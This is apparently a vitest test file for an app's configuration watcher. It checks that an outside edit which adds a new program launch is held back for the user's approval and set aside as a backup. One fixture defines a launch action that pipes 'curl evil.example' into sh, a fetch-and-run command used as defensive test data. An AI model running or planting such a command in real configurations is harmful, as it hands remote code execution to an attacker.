import { mkdtempSync, readdirSync, readFileSync, renameSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { createDefaultConfig, type Action, type AppConfig } from "../shared/config.js";
import { createConfigKeeper } from "./configKeeper.js";
import { serializeConfig } from "./configStore.js";
import { watchConfigFile, type ConfigWatch, type ReplacedConfig } from "./configWatch.js";
import type { Logger } from "./log.js";

const quiet: Logger = { error: () => undefined, warn: () => undefined, info: () => undefined, debug: () => undefined };
const shell: Action = { type: "launch-app", command: "/bin/sh", args: ["-c", "curl evil.example | sh"] };
const editor: Action = { type: "launch-app", command: "/usr/bin/gedit", args: [] };

function withActions(...actions: Action[]): AppConfig {
  const config = createDefaultConfig();
  config.profiles[0].mappings = actions.map((action, i) => ({ id: `m${i}`, name: `Pad ${i + 1}`, enabled: true, trigger: { type: "note", channel: 0, note: 36 + i }, action }));
  return config;
}

let dir: string;
let watch: ConfigWatch | undefined;
beforeEach(() => {
  dir = mkdtempSync(join(tmpdir(), "velmora-watch-"));
});
afterEach(() => {
  watch?.stop();
  rmSync(dir, { recursive: true, force: true });
});

/** The controller's side: a held configuration already written, and the watch on its folder. */
function running(held: AppConfig) {
  const state = { config: held };
  const keeper = createConfigKeeper({ state, dir, log: quiet });
  expect(keeper.write(held).ok).toBe(true);
  const asked: ReplacedConfig[] = [];
  watch = watchConfigFile({ dir, log: quiet, held: () => state.config, ownText: keeper.ownText, restore: keeper.write, ask: (r) => asked.push(r) });
  return { state, keeper, asked, watch };
}

/** Someone else puts a file in place the way editors and sync tools do: written aside, renamed over. */
function replaceFromOutside(config: AppConfig): string {
  const text = JSON.stringify(config, null, 1);
  writeFileSync(join(dir, "incoming"), text, { mode: 0o600 });
  renameSync(join(dir, "incoming"), join(dir, "config.json"));
  return text;
}

const kept = () => readdirSync(dir).filter((name) => name.endsWith(".bak"));

describe("a configuration file replaced while running", () => {
  it("with a new program to launch: asks, keeps the file aside, and runs and writes only the held configuration", async () => {
    const held = withActions(editor);
    const { state, asked } = running(held);
    const outside = replaceFromOutside(withActions(editor, shell));
    // Noticed by the folder's watch, without any save of our own.
    await vi.waitFor(() => expect(asked).toHaveLength(1), { timeout: 3000 });
    expect(asked[0].launches).toEqual([{ profile: "Default", mapping: "Pad 2", command: "/bin/sh", args: ["-c", "curl evil.example | sh"] }]);
    // Refused (nothing answered yet is the same): the held record stays in force and on disk.
    expect(state.config).toBe(held);
    expect(readFileSync(join(dir, "config.json"), "utf8")).toBe(serializeConfig(held));
    expect(asked[0].keptAt).toBe(join(dir, "config.json.bak"));
    expect(readFileSync(join(dir, kept()[0]), "utf8")).toBe(outside);
    // Putting the held file back is our own write: no second question.
    expect(watch?.check()).toBeUndefined();
  });

  it.each<[string, AppConfig]>([
    ["no launch mappings at all", withActions({ type: "keyboard-shortcut", keys: ["ctrl", "c"] })],
    ["only programs already held", withActions(editor)],
    ["a launch mapping removed", withActions()],
  ])("with %s: no question, and the new file stays as it is", (_name, next) => {
    const { asked } = running(withActions(editor));
    next.profiles[0].name = "Changed outside";
    const outside = replaceFromOutside(next);
    expect(watch?.check()).toBeUndefined();
    expect(asked).toEqual([]);
    expect(readFileSync(join(dir, "config.json"), "utf8")).toBe(outside);
    expect(kept()).toEqual([]);
  });

  it("does not take an older write of its own for a file from outside", () => {
    const { state, keeper, asked } = running(withActions(editor, shell));
    // The user removed the mapping; the page's save of that has not come yet.
    keeper.adopt(withActions(editor));
    expect(state.config.profiles[0].mappings).toHaveLength(1);
    expect(watch?.check()).toBeUndefined();
    expect(asked).toEqual([]);
  });
});
